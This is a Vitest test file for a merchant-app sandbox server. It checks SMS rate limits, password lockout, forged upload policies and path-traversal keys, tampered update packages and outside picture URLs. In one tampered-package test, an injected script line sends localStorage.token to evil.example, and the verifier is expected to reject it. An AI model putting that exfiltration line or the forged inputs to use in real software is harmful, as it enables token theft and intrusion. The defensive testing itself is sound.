// @vitest-environment node
/**
 * Limits and forged requests, beyond what the route tests hold already:
 * - SMS: one send a minute, five tries, newest code only, single use (routes/login.test.ts);
 * - passwords: the lock after 10 failures, concurrent tries, reset (routes/login.test.ts);
 * - upload policies: signature, changed policy, access key, folder, "..", extra and changed
 *   fields, expiry, size, replacement, fields after the file, a policy without a folder
 *   (routes/bucket.test.ts);
 * - update packages: every forged archive (src/kit/update/verify.test.ts), signing and the
 *   development key (update/package.test.ts).
 * Here: the limits follow their settings, refusals leave no way around them, and a package the
 * update server really serves is checked by the app's own verifier.
 */
import { spawnSync } from 'node:child_process'
import { createPrivateKey, generateKeyPairSync } from 'node:crypto'
import fs from 'node:fs'
import path from 'node:path'
import { unzipSync, zipSync } from 'fflate'
import sharp from 'sharp'
import { describe, expect, it, vi } from 'vitest'
import type { FastifyInstance } from 'fastify'
import { DataFolderError } from '../db'
import { BODY_TOO_LARGE } from '../lib/api'
import { BUCKET, MAX_OBJECT_SIZE, issuePolicy, signPolicy } from '../lib/oss'
import { REPO_ROOT } from '../settings'
import { buildApp, type AppBuild } from '../update/build'
import { DEV_UPDATE_KEY_FILE } from '../update/key'
import { packDist } from '../update/package'
import { MINUTE, PRODUCTION, SECOND, T0, api, merchantToken, otherCode, sendSms, startSandbox, tempDir } from './helpers'

// Building the real app takes seconds; a small app of the same shape stands in.
vi.mock('../update/build', () => ({
  buildApp: vi.fn(async (opts: AppBuild) => {
    // Creating `app` recursively also creates the output folder itself, so index.html can be
    // written next.
    fs.mkdirSync(path.join(opts.outDir, 'app'), { recursive: true })
    // The version goes into both files, so packages of different versions differ in content and
    // not only in their manifest.
    fs.writeFileSync(path.join(opts.outDir, 'index.html'), `<!doctype html><title>${opts.version}</title>`)
    // The file name matters: the swapped-file test below replaces exactly this script inside the
    // package.
    fs.writeFileSync(path.join(opts.outDir, 'app', 'index-x.js'), `console.log(${JSON.stringify(opts.version)})`)
  }),
}))

const MERCHANT = '13800138000'

/**
 * Unlike the helper of the same name, this one takes the code from the caller and sends no SMS, so
 * a test can present wrong, old or repeated codes.
 */
const smsLogin = (app: FastifyInstance, phone: string, code: string) => api(app, 'POST', '/app/merchantLogin/sms', { body: { phone, code } })
/**
 * Encodes the number so that blanks around it survive the trip in the query; one test sends the
 * phone padded with them.
 */
const sendCode = (app: FastifyInstance, mobile: string) => api(app, 'GET', `/sms/sendCode?mobile=${encodeURIComponent(mobile)}`)

describe('SMS limits', () => {
  it('holds a phone back for SMS_RESEND_SECONDS and lets a code die after SMS_MAX_TRIES', async () => {
    // Neither value is the default, so the test fails if the server holds on to fixed limits
    // instead of reading its settings.
    const { app, clock } = await startSandbox({ settings: { smsResendSeconds: 120, smsMaxTries: 2 } })
    const code = await sendSms(app, MERCHANT)
    // One second short of the 120. The send is refused here and allowed after one more second,
    // which pins the boundary: exactly 120 seconds is enough.
    clock.advance(119 * SECOND)
    expect((await sendCode(app, MERCHANT)).msg).toBe('发送过于频繁，请稍后再试')
    expect((await smsLogin(app, MERCHANT, otherCode(code))).msg).toBe('验证码错误')
    // The second wrong code uses up the limit of 2, so this answer already carries the final
    // message and not the plain one.
    expect((await smsLogin(app, MERCHANT, otherCode(code))).msg).toBe('验证码错误次数过多，请重新获取')
    // The right code no longer helps once the tries are spent; otherwise the limit would only
    // change the wording.
    expect((await smsLogin(app, MERCHANT, code)).msg).toBe('验证码错误次数过多，请重新获取')
    clock.advance(SECOND)
    expect((await sendCode(app, MERCHANT)).code).toBe(200)
  })

  it('keeps the code and its tries when a send is refused for coming too early', async () => {
    const { app, clock } = await startSandbox()
    const code = await sendSms(app, MERCHANT)
    for (let i = 0; i < 3; i++) await smsLogin(app, MERCHANT, otherCode(code))
    clock.advance(30 * SECOND)
    // Blanks around the number make no other phone of it: the form is refused outright.
    expect((await sendCode(app, ` ${MERCHANT} `)).msg).toBe('手机号格式不正确')
    expect((await sendCode(app, MERCHANT)).msg).toBe('发送过于频繁，请稍后再试')
    const last = await app.inject({ method: 'GET', url: `/sandbox/sms/last?mobile=${MERCHANT}` })
    expect(last.json()).toEqual({ code })
    // Two tries were left before the refused send, and two are left after it.
    expect((await smsLogin(app, MERCHANT, otherCode(code))).msg).toBe('验证码错误')
    expect((await smsLogin(app, MERCHANT, otherCode(code))).msg).toBe('验证码错误次数过多，请重新获取')
    expect((await smsLogin(app, MERCHANT, code)).code).toBe(500)
  })

  it('counts wrong codes that arrive together, and the right code after them is refused', async () => {
    const { app } = await startSandbox()
    const code = await sendSms(app, MERCHANT)
    // Twelve requests start without waiting for one another. If the count were read and written
    // back with a gap in between, several could see the same number and get more tries than
    // allowed.
    const answers = await Promise.all(Array.from({ length: 12 }, () => smsLogin(app, MERCHANT, otherCode(code))))
    // With a limit of five, wrong codes one to four get the plain message; the fifth and the seven
    // after it are told that the tries are used up.
    expect(answers.filter((a) => a.msg === '验证码错误')).toHaveLength(4)
    expect((await smsLogin(app, MERCHANT, code)).msg).toBe('验证码错误次数过多，请重新获取')
  })

  it('logs in once when the right code arrives twice at the same moment', async () => {
    const { app } = await startSandbox()
    const code = await sendSms(app, MERCHANT)
    const answers = await Promise.all([smsLogin(app, MERCHANT, code), smsLogin(app, MERCHANT, code)])
    // Which of the two wins is left open, hence the sort: exactly one succeeds, as the code is
    // spent by the first login.
    expect(answers.map((a) => a.code).sort()).toEqual([200, 500])
  })
})

describe('password tries', () => {
  const login = (app: FastifyInstance, userName: string, password: string) =>
    api(app, 'POST', '/miniapp/merchantLoginByPassword', { body: { userName, password } })

  it('count against the name with its blanks trimmed, and another letter case opens nothing', async () => {
    const { app, clock } = await startSandbox()
    // Ten spellings that all trim to `admin`, which together reach the lock after 10 failures.
    // Counted as separate names, none of them would get that far.
    for (const name of [' admin', 'admin ', '  admin  ', 'admin', ' admin', 'admin ', 'admin', 'admin', ' admin ', 'admin']) {
      await login(app, name, 'wrong-password')
    }
    // The password is the right one here, so it is the lock that answers.
    expect((await login(app, 'admin', 'admin123')).msg).toBe('账号或密码错误次数过多，请15分钟后再试')
    // "ADMIN" is another name: not locked, and not the admin account either.
    expect((await login(app, 'ADMIN', 'admin123')).msg).toBe('账号或密码错误')
    // The clock has not moved since the failures, so this is exactly 15 minutes after the last of
    // them, and the lock is over at that moment.
    clock.advance(15 * MINUTE)
    expect((await login(app, 'admin', 'admin123')).code).toBe(200)
  })
})

/**
 * Pairs in a list and not an object, because a form can repeat a field and its order counts; one
 * test sends `key` twice.
 */
type Fields = [string, string][]

/**
 * Builds the multipart body by hand, fields first and the file last, so that tests can send forms
 * a well-behaved client would not. The result is spread straight into `inject`.
 */
function form(fields: Fields, body: Buffer) {
  const boundary = '----limits' + Math.random().toString(16).slice(2)
  // The empty line between the part's header and its value, and the CRLF line ends, are required
  // by the multipart format.
  const chunks: Buffer[] = fields.map(([n, v]) => Buffer.from(`--${boundary}\r\nContent-Disposition: form-data; name="${n}"\r\n\r\n${v}\r\n`))
  chunks.push(
    Buffer.from(`--${boundary}\r\nContent-Disposition: form-data; name="file"; filename="a.png"\r\nContent-Type: image/png\r\n\r\n`),
    body,
    Buffer.from(`\r\n--${boundary}--\r\n`),
  )
  return { payload: Buffer.concat(chunks), headers: { 'content-type': `multipart/form-data; boundary=${boundary}` } }
}

interface Sign {
  dir: string
  accessid: string
  policy: string
  signature: string
  callback: string
}

/**
 * By default this gives the fields of an honest upload. Passing another policy and signature swaps
 * just those two, so a refusal can be traced to them. `key` stands at index 1, which the test with
 * two keys relies on.
 */
function fieldsOf(sign: Sign, key: string, policy = sign.policy, signature = sign.signature): Fields {
  return [
    ['name', 'a.png'], ['key', key], ['OSSAccessKeyId', sign.accessid], ['signature', signature], ['policy', policy],
    ['success_action_status', '200'], ['callback', sign.callback],
  ]
}

async function signed(app: FastifyInstance): Promise<Sign> {
  // Logs in afresh by SMS on each call, so a second call in the same sandbox would be refused
  // within the resend time unless the clock is moved on.
  return (await api(app, 'GET', '/ali/oss/getSign', { token: await merchantToken(app) })).data as Sign
}

/**
 * Counts only keys under `club/`, the part of the store these uploads aim at, so 0 means the
 * refused upload left nothing there.
 */
const stored = (app: FastifyInstance) => (app.sandbox.db.prepare("SELECT COUNT(*) AS n FROM objects WHERE key LIKE 'club/%'").get() as { n: number }).n

/** A policy document signed with the store's own secret, as only the API server can. */
function handPolicy(secret: string, conditions: unknown[]): { policy: string; signature: string } {
  // The sandbox clock starts at T0, so the policy is valid for another ten minutes and expiry
  // cannot be the reason for a refusal.
  const doc = { expiration: new Date(T0 + 10 * MINUTE).toISOString(), conditions }
  const policy = Buffer.from(JSON.stringify(doc)).toString('base64')
  // The signature is made over the base64 text and not over the JSON, so the policy has to be sent
  // exactly as it was encoded.
  return { policy, signature: signPolicy(policy, secret) }
}

/**
 * Has to match the secret the sandbox uses when no setting overrides it. If the two drifted apart,
 * the hand-made policies below would fail on their signature before their conditions were looked
 * at.
 */
const DEV_SECRET = 'sandbox-oss-secret-for-development'

describe('forged uploads', () => {
  it.each([
    ['that is the folder itself', 'club/1001/'],
    ['with an empty segment', 'club/1001//a.png'],
    ['of a hidden file', 'club/1001/.htaccess'],
    ['with a "." segment', 'club/1001/./a.png'],
    ['with backslashes that climb out', 'club/1001/..\\1002\\a.png'],
    ['with a control character', 'club/1001/a\u0001.png'],
  ])('with a key %s is refused and nothing is stored', async (_what, key) => {
    const { app } = await startSandbox()
    const sign = await signed(app)
    // Each key begins with the folder the policy allows, so the prefix condition holds and the
    // refusal has to come from the check of the name itself.
    const res = await app.inject({ method: 'POST', url: '/bucket', ...form(fieldsOf(sign, key), await png()) })
    expect(res.statusCode).toBe(400)
    expect(res.body).toContain('<Code>InvalidObjectName</Code>')
    expect(stored(app)).toBe(0)
  })

  it('with the key sent twice, the second outside the folder, is refused', async () => {
    const { app } = await startSandbox()
    const sign = await signed(app)
    const fields = fieldsOf(sign, 'club/1001/a.png')
    // Inserted right behind the genuine key. A store that checked one of the two and saved under
    // the other would put the file into hall 1002's folder.
    fields.splice(2, 0, ['key', 'club/1002/a.png'])
    const res = await app.inject({ method: 'POST', url: '/bucket', ...form(fields, await png()) })
    expect(res.statusCode).toBe(403)
    expect(stored(app)).toBe(0)
  })

  it('signed with the development secret is refused by a store that has its own OSS_ACCESS_KEY_SECRET', async () => {
    const { app } = await startSandbox({ settings: { ossAccessKeySecret: 'the-real-secret-of-this-store' } })
    const sign = await signed(app)
    // Same folder, callback and time as the genuine policy, so the secret is the only thing that
    // differs.
    const dev = issuePolicy({ dir: sign.dir, callback: sign.callback, now: T0, secret: DEV_SECRET })
    const forged = await app.inject({ method: 'POST', url: '/bucket', ...form(fieldsOf(sign, 'club/1001/a.png', dev.policy, dev.signature), await png()) })
    expect(forged.statusCode).toBe(403)
    expect(forged.body).toContain('<Code>SignatureDoesNotMatch</Code>')
    // The store's own signature works, so the refusal is the secret's.
    const genuine = await app.inject({ method: 'POST', url: '/bucket', ...form(fieldsOf(sign, 'club/1001/b.png'), await png()) })
    expect(genuine.statusCode).toBe(200)
    // The one object is the genuine upload; the forged one before it left nothing.
    expect(stored(app)).toBe(1)
  })

  it.each<[string, unknown[], number, string]>([
    ['names another bucket', [{ bucket: 'someone-elses' }, ['starts-with', '$key', 'club/1001/']], 403, 'AccessDenied'],
    ['has a condition the store does not know', [{ bucket: BUCKET }, ['starts-with', '$key', 'club/1001/'], ['matches', '$key', '.*']], 400, 'InvalidPolicyDocument'],
  ])('with a signed policy that %s is refused', async (_what, conditions, status, code) => {
    const { app } = await startSandbox()
    const sign = await signed(app)
    // The signature is valid here, so the store gets as far as reading the conditions, and they
    // decide the outcome.
    const hand = handPolicy(DEV_SECRET, conditions)
    const fields: Fields = [['key', 'club/1001/a.png'], ['OSSAccessKeyId', sign.accessid], ['signature', hand.signature], ['policy', hand.policy]]
    const res = await app.inject({ method: 'POST', url: '/bucket', ...form(fields, await png()) })
    // The two cases differ in kind: a condition that is not met gives 403, while a policy the
    // store cannot interpret gives 400.
    expect(res.statusCode).toBe(status)
    expect(res.body).toContain(`<Code>${code}</Code>`)
    expect(stored(app)).toBe(0)
  })

  it('stores at most 20 MiB even under a signed policy that allows more', async () => {
    const { app } = await startSandbox()
    const sign = await signed(app)
    // The policy permits up to 100 times the store's maximum, so its own size condition would let
    // the file through and only the fixed limit can stop it.
    const hand = handPolicy(DEV_SECRET, [{ bucket: BUCKET }, ['content-length-range', 1, 100 * MAX_OBJECT_SIZE], ['starts-with', '$key', 'club/1001/']])
    const fields: Fields = [['key', 'club/1001/big.png'], ['OSSAccessKeyId', sign.accessid], ['signature', hand.signature], ['policy', hand.policy]]
    // One byte over the maximum, the smallest size that has to be refused.
    const res = await app.inject({ method: 'POST', url: '/bucket', ...form(fields, Buffer.alloc(MAX_OBJECT_SIZE + 1)) })
    expect(res.statusCode).toBe(400)
    expect(res.body).toContain('<Code>EntityTooLarge</Code>')
    expect(stored(app)).toBe(0)
  })
})

/**
 * Produces a real image of 4 by 4 pixels, so an upload is not turned down for its content when the
 * test is about something else.
 */
async function png(): Promise<Buffer> {
  return sharp({ create: { width: 4, height: 4, channels: 3, background: '#2a7' } }).png().toBuffer()
}

/**
 * The app's own package check, loaded by path: the app's sources belong to another TypeScript
 * project than the sandbox's, so only the shape used here is declared.
 */
interface AppVerifier {
  /**
   * Resolves with the manifest for a good package and rejects otherwise; refusalOf turns the
   * rejection into a code.
   */
  verifyPackage(archive: Uint8Array, opts: { publicKey: string; runningVersion: string }): Promise<{ manifest: { version: string } }>
}
interface AppInstallErrors {
  /**
   * Declared only for `instanceof`. The `never[]` parameters keep the tests from constructing one.
   */
  InstallError: new (...args: never[]) => Error & { code: number }
  InstallErrorCode: Record<'FILE' | 'SIGNATURE' | 'VERSION', number>
}
/**
 * The path is computed at run time, so the compiler does not follow it and the cast is not
 * checked: a renamed export in the app's module would show up only when the tests run.
 */
const { verifyPackage } = (await import(path.join(REPO_ROOT, 'src/kit/update/verify.ts'))) as AppVerifier
const { InstallError, InstallErrorCode } = (await import(path.join(REPO_ROOT, 'src/kit/update/errors.ts'))) as AppInstallErrors

/** The key the app is built with by default (src/config.ts). */
const APP_PUBLIC_KEY = fs.readFileSync(path.join(import.meta.dirname, '..', 'update', 'dev-update-public-key.txt'), 'utf8')

/**
 * Goes the way of a real update: publish a release, ask for it as an app on 1.0.0, and download
 * what the offer points to. The version passed in has to be newer than 1.0.0 for an offer to make
 * sense.
 */
async function servedPackage(app: FastifyInstance, version: string): Promise<Uint8Array> {
  const published = await app.inject({ method: 'POST', url: '/sandbox/releases', payload: { version, desc: '修复' } })
  expect(published.statusCode).toBe(200)
  const offer = (await app.inject({ method: 'POST', url: '/api/vexo/app/merchant/update/get', payload: { version: '1.0.0', os_bit: 2 } })).json()
  expect(offer.data.version).toBe(version)
  const res = await app.inject({ method: 'GET', url: offer.data.src })
  expect(res.statusCode).toBe(200)
  // Takes the raw bytes; reading the body as text would damage the binary archive.
  return new Uint8Array(res.rawPayload)
}

/**
 * Returns the code of the refusal, so a test can tell a bad signature from a changed file or an
 * old version.
 */
async function refusalOf(archive: Uint8Array, runningVersion = '1.0.0'): Promise<number> {
  try {
    await verifyPackage(archive, { publicKey: APP_PUBLIC_KEY, runningVersion })
  } catch (err) {
    // Some other error, such as a crash while unpacking, must not pass for a refusal.
    expect(err).toBeInstanceOf(InstallError)
    return (err as { code: number }).code
  }
  // Stands outside the `try`, so the catch block cannot take it for a refusal by the verifier.
  throw new Error('the package was accepted')
}

describe('update packages the update server serves', () => {
  it("pass the app's verifier with the key the app is built with, and fail it with a file swapped on the way", async () => {
    const { app } = await startSandbox()
    const archive = await servedPackage(app, '1.0.1')
    expect(vi.mocked(buildApp)).toHaveBeenCalled()
    const pkg = await verifyPackage(archive, { publicKey: APP_PUBLIC_KEY, runningVersion: '1.0.0' })
    expect(pkg.manifest.version).toBe('1.0.1')

    // A script of the package swapped on the way, manifest and signature kept.
    const entries = unzipSync(archive)
    // Files of the app lie under `www/` in the package. The script keeps its name and only its
    // content changes.
    entries['www/app/index-x.js'] = new TextEncoder().encode('fetch("https://evil.example/" + localStorage.token)')
    // The code is FILE and not SIGNATURE: the signed manifest is still genuine, but the script no
    // longer matches it.
    expect(await refusalOf(zipSync(entries))).toBe(InstallErrorCode.FILE)
    // Replayed to an app that runs it already.
    expect(await refusalOf(archive, '1.0.1')).toBe(InstallErrorCode.VERSION)
  })

  it('signed by the key of an UPDATE_SIGNING_KEY setting are refused by an app built with the development key', async () => {
    const keyFile = path.join(tempDir(), 'release-key.pem')
    fs.writeFileSync(keyFile, generateKeyPairSync('ed25519').privateKey.export({ type: 'pkcs8', format: 'pem' }))
    const { app } = await startSandbox({ settings: { updateSigningKeyPath: keyFile } })
    // The archive itself is intact and its version is newer, so the signature is what fails
    // against the development public key.
    expect(await refusalOf(await servedPackage(app, '1.0.1'))).toBe(InstallErrorCode.SIGNATURE)
  })
})

describe('bodies over the limit', () => {
  // 26 × 1024 × 1024 single-byte characters. The text is not valid JSON either, so a 413 shows
  // that the size is judged before the content is parsed.
  const big = 'x'.repeat(26 * 1024 * 1024)
  it.each([
    ['an API call', '/prod-api/app/merchantLogin/sms'],
    ['an H5 claim', '/h5/api/claims'],
    ['an update check', '/api/vexo/app/merchant/update/get'],
  ])('a 26 MB body to %s answers 413 with what went wrong', async (_, url) => {
    const { app } = await startSandbox()
    const res = await app.inject({ method: 'POST', url, headers: { 'content-type': 'application/json' }, payload: big })
    expect(res.statusCode).toBe(413)
    expect(res.json()).toEqual({ code: 413, msg: BODY_TOO_LARGE })
  })
})

describe('forms the object store cannot read', () => {
  // The first payload contains no boundary at all. The second breaks off inside the file, after
  // the key and the file name have been read, so a store that saved while reading could leave a
  // partial object.
  it.each([
    ['26 MB that are no form', Buffer.alloc(26 * 1024 * 1024)],
    ['a form cut short', Buffer.from('--x\r\nContent-Disposition: form-data; name="key"\r\n\r\nclub/1001/a.png\r\n--x\r\nContent-Disposition: form-data; name="file"; filename="a.png"\r\n\r\nabc')],
  ])('%s answer 400 MalformedPOSTRequest, and nothing is stored', async (_, payload) => {
    const { app } = await startSandbox()
    // The declared boundary `x` is the one the cut-off form uses, so that form fails for its
    // missing end and not for a wrong boundary.
    const res = await app.inject({ method: 'POST', url: '/bucket', headers: { 'content-type': 'multipart/form-data; boundary=x' }, payload })
    expect(res.statusCode).toBe(400)
    expect(res.body).toContain('<Code>MalformedPOSTRequest</Code>')
    expect(stored(app)).toBe(0)
  })
})

describe('a data folder the sandbox cannot use', () => {
  // Has to be called from within a test, because tempDir registers its clean-up there. The table
  // below therefore holds functions that make the paths, not the paths themselves.
  function fileInTheWay(): string {
    const file = path.join(tempDir(), 'not-a-folder')
    fs.writeFileSync(file, '')
    return file
  }

  it.each<[string, () => string, RegExp]>([
    ['is a file', fileInTheWay, /: a file stands where the folder should be \(EEXIST\)$/],
    ['lies under a file', () => path.join(fileInTheWay(), 'data'), /: a path in it is a file, not a folder \(ENOTDIR\)$/],
    ['holds a database file that is not one', () => {
      const dir = tempDir()
      fs.writeFileSync(path.join(dir, 'sandbox.db'), 'this is no database, only text that fills the header '.repeat(20))
      return dir
    }, /: file is not a database \(SQLITE_NOTADB\)$/],
    ['lies where no folder can be made (a process entry)', () => '/proc/1/nope', /: no folder can be made there \(ENOENT\)$/],
  ])('that %s stops the start with one line naming the folder and the cause', async (_, makeDir, cause) => {
    const dir = makeDir()
    const err = await startSandbox({ dataDir: dir }).then(() => undefined, (e: unknown) => e)
    expect(err).toBeInstanceOf(DataFolderError)
    const message = (err as Error).message
    expect(message.startsWith(`Cannot use the data folder ${dir}: `)).toBe(true)
    expect(message).toMatch(cause)
    expect(message).not.toContain('\n')
  })

  it.each<[string, () => string, string]>([
    ['under a file', () => path.join(fileInTheWay(), 'data'), 'a path in it is a file, not a folder (ENOTDIR)'],
    ['where no folder can be made', () => '/proc/1/nope', 'no folder can be made there (ENOENT)'],
  ])('npm start on a folder %s prints only that line and exits 1', (_, makeDir, cause) => {
    const dir = makeDir()
    const run = spawnSync(process.execPath, ['--import', 'tsx', path.join(REPO_ROOT, 'sandbox/start.ts')], {
      env: { ...process.env, SANDBOX_DATA: dir, PORT: '0' },
      encoding: 'utf8',
      timeout: 30_000,
    })
    expect(run.status).toBe(1)
    expect(run.stderr.trim()).toBe(`Cannot use the data folder ${dir}: ${cause}`)
    expect(run.stdout).toBe('')
  }, 40_000)
})

describe('a production server on its own keys', () => {
  // Makes a new Ed25519 pair on each call. The private half goes to a file, as the server's
  // setting expects a path; the public half is returned for the verifier to use.
  function ownKeyFile(): { file: string; publicKey: string } {
    const file = path.join(tempDir(), 'release-key.pem')
    const pair = generateKeyPairSync('ed25519')
    fs.writeFileSync(file, pair.privateKey.export({ type: 'pkcs8', format: 'pem' }))
    return { file, publicKey: pair.publicKey.export({ type: 'spki', format: 'pem' }).toString() }
  }
  const OWN_SECRET = 'the-real-secret-of-this-store'

  it('turns down an upload policy signed with the development secret', async () => {
    const { app } = await startSandbox({ settings: { ...PRODUCTION, updateSigningKeyPath: ownKeyFile().file, ossAccessKeySecret: OWN_SECRET } })
    const sign = await signed(app)
    const dev = issuePolicy({ dir: sign.dir, callback: sign.callback, now: T0, secret: DEV_SECRET })
    const res = await app.inject({ method: 'POST', url: '/bucket', ...form(fieldsOf(sign, `${sign.dir}a.png`, dev.policy, dev.signature), await png()) })
    expect(res.statusCode).toBe(403)
    expect(stored(app)).toBe(0)
  })

  it('serves packages that an app built with its key takes, and that app refuses one signed with the development key', async () => {
    const key = ownKeyFile()
    const { app } = await startSandbox({ settings: { ...PRODUCTION, updateSigningKeyPath: key.file, ossAccessKeySecret: OWN_SECRET } })
    const genuine = await servedPackage(app, '1.0.1')
    expect((await verifyPackage(genuine, { publicKey: key.publicKey, runningVersion: '1.0.0' })).manifest.version).toBe('1.0.1')

    const dist = tempDir()
    fs.writeFileSync(path.join(dist, 'index.html'), '<!doctype html><title>forged</title>')
    const forged = packDist(dist, '1.0.2', createPrivateKey(fs.readFileSync(DEV_UPDATE_KEY_FILE)))
    const refused = await verifyPackage(forged.zip, { publicKey: key.publicKey, runningVersion: '1.0.0' }).then(
      () => undefined,
      (err: { code: number }) => err.code,
    )
    expect(refused).toBe(InstallErrorCode.SIGNATURE)
  })
})

describe('picture addresses from elsewhere', () => {
  // One address for each way of pointing elsewhere: a host name, a bare IP address, an address
  // without a scheme that still names a host, a loopback address with a user name in front, and a
  // picture embedded in the address itself.
  const OUTSIDE = ['https://tracker.example/p.png', 'http://203.0.113.9/p.png', '//tracker.example/p.png', 'http://user@127.0.0.1/p.png', 'data:image/png;base64,AAAA']
  // A coupon complete except for its picture, so the address under test is what decides whether it
  // is saved.
  const COUPON = {
    couponName: '【球桌】两小时', equity: '免费茶水', description: '任意球台两小时', salesPrice: 39.9, originalPrice: 60,
    beginWeek: 1, endWeek: 0, beginTime: '00:00:00', endTime: '24:00:00', usableTime: '周一至周日 00:00~24:00',
  }

  /** Saves a picture address as a coupon picture, a hall photo and a chat picture; the answer of each. */
  async function saveEverywhere(app: FastifyInstance, address: string): Promise<Record<string, string | number>> {
    const token = await merchantToken(app)
    const coupon = await api(app, 'POST', '/clubApp/clubGrouponCoupon/save', { token, body: { ...COUPON, couponImage: address } })
    // Reads the hall's current details first and sends them back with only the photo list
    // replaced, so no missing field can cause the refusal.
    const hall = (await api(app, 'POST', '/clubApp/clubUpdateApply/detail', { token })).data
    const applied = await api(app, 'POST', '/clubApp/clubUpdateApply/apply', { token, body: { ...hall, imageList: [address] } })
    // The chat message needs an existing customer as its sender; which one does not matter.
    const { im_id: customer } = app.sandbox.db.prepare("SELECT im_id FROM im_users WHERE kind = 'customer' LIMIT 1").get() as { im_id: string }
    const chat = await app.inject({ method: 'POST', url: '/sandbox/im/messages', payload: { from: customer, to: '13800138000', imageUrl: address } })
    // Coupon and hall are reported by their message, the chat by its HTTP status, because that
    // request goes through `inject` and not through `api`.
    return { coupon: coupon.msg, hall: applied.msg, chat: chat.statusCode }
  }

  it.each(OUTSIDE)('%s is refused as a coupon picture, a hall photo and a chat picture', async (address) => {
    const { app } = await startSandbox()
    expect(await saveEverywhere(app, address)).toEqual({ coupon: '图片地址不正确', hall: '图片地址不正确', chat: 400 })
  })

  it.each([
    ['a path of the object store', '/bucket/club/1001/a.png', {}],
    ['the sandbox under its loopback address', 'http://127.0.0.1:8787/bucket/club/1001/a.png', {}],
    ['a host of the PICTURE_HOSTS setting', 'https://img.dedadi.example/club/1001/a.png', { pictureHosts: ['https://img.dedadi.example'] }],
  ])('%s is kept everywhere', async (_, address, settings) => {
    const { app } = await startSandbox({ settings })
    expect(await saveEverywhere(app, address)).toEqual({ coupon: '保存成功', hall: '提交成功，请等待平台审核', chat: 200 })
  })

  it('a production server keeps no loopback address', async () => {
    const { app } = await startSandbox({ settings: { ...PRODUCTION, updateSigningKeyPath: productionKeyFile(), ossAccessKeySecret: 'own-secret' } })
    expect(await saveEverywhere(app, 'http://127.0.0.1:8787/bucket/club/1001/a.png')).toEqual({ coupon: '图片地址不正确', hall: '图片地址不正确', chat: 400 })
  })

  it('the app page goes out with a policy that names those hosts only', async () => {
    const staticDir = tempDir()
    fs.writeFileSync(path.join(staticDir, 'index.html'), '<!doctype html><title>app</title>')
    const { app } = await startSandbox({ staticDir, settings: { pictureHosts: ['https://img.dedadi.example'] } })
    // The root, a page address that has no file in the folder, and the file by name: the header
    // has to be there whichever way the page is reached.
    for (const url of ['/', '/pages/tabs/home', '/index.html']) {
      const res = await app.inject({ method: 'GET', url })
      // Compared as one complete string, so an additional host or a dropped directive fails. The
      // host from the setting appears in the image, media and connect lists.
      expect(res.headers['content-security-policy']).toBe(
        "img-src 'self' data: blob: https://img.dedadi.example; media-src 'self' data: blob: https://img.dedadi.example; " +
          "connect-src 'self' data: blob: https://img.dedadi.example; object-src 'none'; base-uri 'self'",
      )
    }
  })
})

/**
 * Makes a signing key for the production test above, which checks picture addresses and no
 * packages, so the public half is not kept.
 */
function productionKeyFile(): string {
  const file = path.join(tempDir(), 'production-key.pem')
  fs.writeFileSync(file, generateKeyPairSync('ed25519').privateKey.export({ type: 'pkcs8', format: 'pem' }))
  return file
}
